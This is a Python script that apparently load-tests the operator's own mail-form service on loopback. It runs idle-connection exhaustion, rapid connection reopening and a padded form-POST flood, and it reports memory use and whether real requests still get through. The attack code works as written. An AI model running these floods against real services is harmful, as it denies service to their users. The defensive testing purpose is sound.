#!/usr/bin/env python3
"""Attacks on a running operator service from loopback, as a stranger on the network would.

  attack.py idle   --port P --pid PID [--connections 4400]
  attack.py reopen --port P [--connections 1100] [--seconds 30]
  attack.py flood  --port P --smtp-log FILE [--seconds 20]

idle: opens idle TCP connections from one address, then sends one GET from that address and one
from another; prints how many connections the service still holds after a while, whether the GETs
were answered and the service's peak memory.
reopen: one address (127.0.1.2) holds --connections connections and opens each again 50 ms after the
service closed it; another (127.0.9.9) sends a GET every 0.25 s; prints how many GETs were answered.
flood: one client (127.0.1.2), or --sources of them, posts forms as fast as it can; another (127.0.9.9) posts one real
withdrawal in the middle; prints forms a second accepted and refused and how long the real
withdrawal took to reach the SMTP sink (smtpsink.py writes one line per message it accepts).
"""
import argparse, asyncio, os, random, socket, sys, time, urllib.parse


def rss_mib(pid):
    try:
        with open(f"/proc/{pid}/status") as f:
            for line in f:
                if line.startswith("VmRSS:"):
                    return int(line.split()[1]) / 1024
    except FileNotFoundError:
        return None
    return None


def held_connections(port):
    """Established TCP connections whose local port is the service's, from /proc/net/tcp."""
    count = 0
    for table in ("/proc/net/tcp", "/proc/net/tcp6"):
        try:
            with open(table) as f:
                next(f)
                for line in f:
                    parts = line.split()
                    local, state = parts[1], parts[3]
                    if state == "01" and int(local.split(":")[1], 16) == port:
                        count += 1
        except FileNotFoundError:
            pass
    return count


async def get(port, path="/quillmoor/supply.txt", timeout=10.0, source=None):
    start = time.monotonic()
    try:
        reader, writer = await asyncio.wait_for(
            asyncio.open_connection("127.0.0.1", port, local_addr=(source, 0) if source else None), timeout)
        writer.write(f"GET {path} HTTP/1.1\r\nHost: x\r\nConnection: close\r\n\r\n".encode())
        data = await asyncio.wait_for(reader.read(200), timeout)
        writer.close()
        status = data.split(b" ")[1].decode() if data else "closed"
    except (asyncio.TimeoutError, OSError) as e:
        status = type(e).__name__
    return status, time.monotonic() - start


async def idle(args):
    conns, failed = [], 0
    peak = rss_mib(args.pid) or 0
    base = peak
    for i in range(args.connections):
        try:
            s = socket.socket()
            s.setblocking(False)
            await asyncio.get_running_loop().sock_connect(s, ("127.0.0.1", args.port))
            conns.append(s)
        except OSError:
            failed += 1
        if i % 200 == 0:
            peak = max(peak, rss_mib(args.pid) or 0)
    await asyncio.sleep(2)
    held_after_2s = held_connections(args.port)
    peak = max(peak, rss_mib(args.pid) or 0)
    status, took = await get(args.port)
    other, other_took = await get(args.port, source="127.0.9.9")
    alive = rss_mib(args.pid) is not None
    await asyncio.sleep(args.wait)
    held_later = held_connections(args.port)
    status_later, took_later = await get(args.port)
    peak = max(peak, rss_mib(args.pid) or 0)
    print(f"idle: opened {len(conns)} ({failed} failed), service holds {held_after_2s} after 2 s and {held_later} after {args.wait + 2:.0f} s")
    print(f"idle: GET from another address during the attack -> {other} in {other_took:.2f} s")
    print(f"idle: GET during the attack -> {status} in {took:.2f} s; after {args.wait + 2:.0f} s -> {status_later} in {took_later:.2f} s; service alive: {alive and rss_mib(args.pid) is not None}")
    print(f"idle: service memory {base:.0f} MiB before, peak {peak:.0f} MiB")
    for s in conns:
        s.close()


async def reopen(args):
    stop = time.monotonic() + args.seconds
    opened = 0

    async def hold():
        nonlocal opened
        while time.monotonic() < stop:
            try:
                reader, writer = await asyncio.open_connection("127.0.0.1", args.port, local_addr=("127.0.1.2", 0))
                opened += 1
                try:
                    await asyncio.wait_for(reader.read(1), max(0.1, stop - time.monotonic()))
                except asyncio.TimeoutError:
                    pass
                writer.close()
            except OSError:
                pass
            await asyncio.sleep(0.05)

    holders = [asyncio.create_task(hold()) for _ in range(args.connections)]
    await asyncio.sleep(2)
    held = held_connections(args.port)
    answered, asked, slowest = 0, 0, 0.0
    while time.monotonic() < stop - 1:
        status, took = await get(args.port, source="127.0.9.9", timeout=5)
        asked += 1
        answered += status == "200"
        slowest = max(slowest, took)
        await asyncio.sleep(0.25)
    await asyncio.gather(*holders)
    print(f"reopen: {args.connections} connections from 127.0.1.2 for {args.seconds:.0f} s, {opened} opened in all; service held {held} after 2 s")
    print(f"reopen: GETs from 127.0.9.9 answered: {answered} of {asked}, slowest {slowest:.2f} s")


def form(reference, pad):
    fields = [("apps", "miner.fan@gmail.com"), ("uid", "Brindlewick : Quillmoor"), ("coins", "25 QMX"),
              ("address", "0x9fE4b2c01aA7d3e5F6b8C9d0E1f2A3b4C5d6E7f8" + "x" * pad),
              ("miner", f"SN: {reference}<br>N1: 2<br>N2: 0<br>N5: 1<br>N9: 0<br>")]
    return urllib.parse.urlencode(fields).encode()


async def post(port, body, source):
    try:
        reader, writer = await asyncio.open_connection("127.0.0.1", port, local_addr=(source, 0))
        writer.write(b"POST /mailulx/mail.php HTTP/1.1\r\nHost: x\r\nConnection: close\r\n"
                     b"Content-Type: application/x-www-form-urlencoded\r\n"
                     + f"Content-Length: {len(body)}\r\n\r\n".encode() + body)
        data = await asyncio.wait_for(reader.read(), 30)
        writer.close()
        head, _, text = data.partition(b"\r\n\r\n")
        status = head.split(b" ")[1].decode() if head else "closed"
        return status, text
    except (asyncio.TimeoutError, OSError) as e:
        return type(e).__name__, b""


async def flood(args):
    counts, stop = {}, time.monotonic() + args.seconds
    sequence = iter(range(10**9))

    async def worker():
        while time.monotonic() < stop:
            n = next(sequence)
            source = f"127.0.{1 + n % args.sources // 250}.{2 + n % args.sources % 250}"
            status, text = await post(args.port, form(f"RFR{100000000 + n}{999999998 - n}", args.pad), source)
            key = "0" if status == "200" and text == b"0" else status
            counts[key] = counts.get(key, 0) + 1

    workers = [asyncio.create_task(worker()) for _ in range(args.concurrency)]
    await asyncio.sleep(args.seconds / 2)
    real = "RFR777777777123456789"
    sent_at = time.time()
    status, text = await post(args.port, form(real, 0), "127.0.9.9")
    await asyncio.gather(*workers)
    print(f"flood: {args.seconds} s, {args.concurrency} at a time from {args.sources} address(es), {len(form('RFR0', args.pad))} bytes a form")
    for key in sorted(counts):
        label = "accepted (0)" if key == "0" else f"status {key}"
        print(f"flood: {label}: {counts[key]} ({counts[key] / args.seconds:.0f} a second)")
    print(f"flood: real withdrawal answered {status} {text[:20]!r}")
    deadline = time.time() + args.deliver_wait
    while time.time() < deadline:
        with open(args.smtp_log) as f:
            for line in f:
                stamp, subject = line.rstrip("\n").split(" ", 1)
                if real in subject:
                    print(f"flood: real withdrawal mailed {float(stamp) - sent_at:.2f} s after it was posted")
                    return
        await asyncio.sleep(0.2)
    with open(args.smtp_log) as f:
        mailed = sum(1 for _ in f)
    print(f"flood: real withdrawal not mailed within {args.deliver_wait:.0f} s ({mailed} mails delivered so far)")


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("attack", choices=["idle", "reopen", "flood"])
    parser.add_argument("--port", type=int, required=True)
    parser.add_argument("--pid", type=int)
    parser.add_argument("--connections", type=int, default=4400)
    parser.add_argument("--wait", type=float, default=15)
    parser.add_argument("--smtp-log")
    parser.add_argument("--seconds", type=float, default=20)
    parser.add_argument("--concurrency", type=int, default=32)
    parser.add_argument("--pad", type=int, default=15000)
    parser.add_argument("--sources", type=int, default=1, help="flooding client addresses, 127.0.1.2 and on")
    parser.add_argument("--deliver-wait", type=float, default=120)
    args = parser.parse_args()
    asyncio.run({"idle": idle, "reopen": reopen, "flood": flood}[args.attack](args))


if __name__ == "__main__":
    main()
